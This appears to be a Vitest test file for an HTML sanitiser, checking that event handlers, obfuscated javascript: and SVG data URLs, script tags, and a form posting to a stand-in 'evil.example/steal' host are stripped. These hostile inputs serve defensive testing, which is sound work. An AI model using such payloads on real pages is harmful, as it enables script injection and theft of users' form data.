// @vitest-environment happy-dom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize-html';

describe('the sanitiser', () => {
  it.each([
    ['<p onclick="x()" style="color:red">a</p>', '<p>a</p>'],
    ['<img src="javascript:alert(1)" alt="x">', '<img alt="x">'],
    ['<img src=" JaVa\tscript:alert(1)">', '<img>'],
    ['<img src="data:image/svg+xml;base64,AAAA">', '<img>'],
    ['<img src="data:image/png;base64,AAAA">', '<img src="data:image/png;base64,AAAA">'],
    ['<a href="https://example.org/x">l</a><a href="/local">m</a>', '<a href="https://example.org/x">l</a><a href="/local">m</a>'],
    ['<p>x<script>alert(1)</script><style>p{}</style><object data="/x"></object></p>', '<p>x</p>'],
    ['<p>write onclick=1 in text</p>', '<p>write onclick=1 in text</p>'],
  ])('rich text %s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output);
  });

  it('keeps the fields of a practice question, but not its form submission or its buttons\' submit', () => {
    const html = sanitizeHtml(
      '<form action="https://evil.example/steal" method="post"><input type="text" name="a" value="1"><select name="b"><option value="x" selected>x</option></select>' +
        '<button formaction="/x">go</button><input type="radio" name="c" value="y" checked></form>',
      'practice-question',
    );
    expect(html).toBe(
      '<form><input type="text" name="a" value="1"><select name="b"><option value="x" selected="">x</option></select><button type="button">go</button><input type="radio" name="c" value="y" checked=""></form>',
    );
    expect(sanitizeHtml('<form><input name="a"></form>')).toBe('');
  });
});
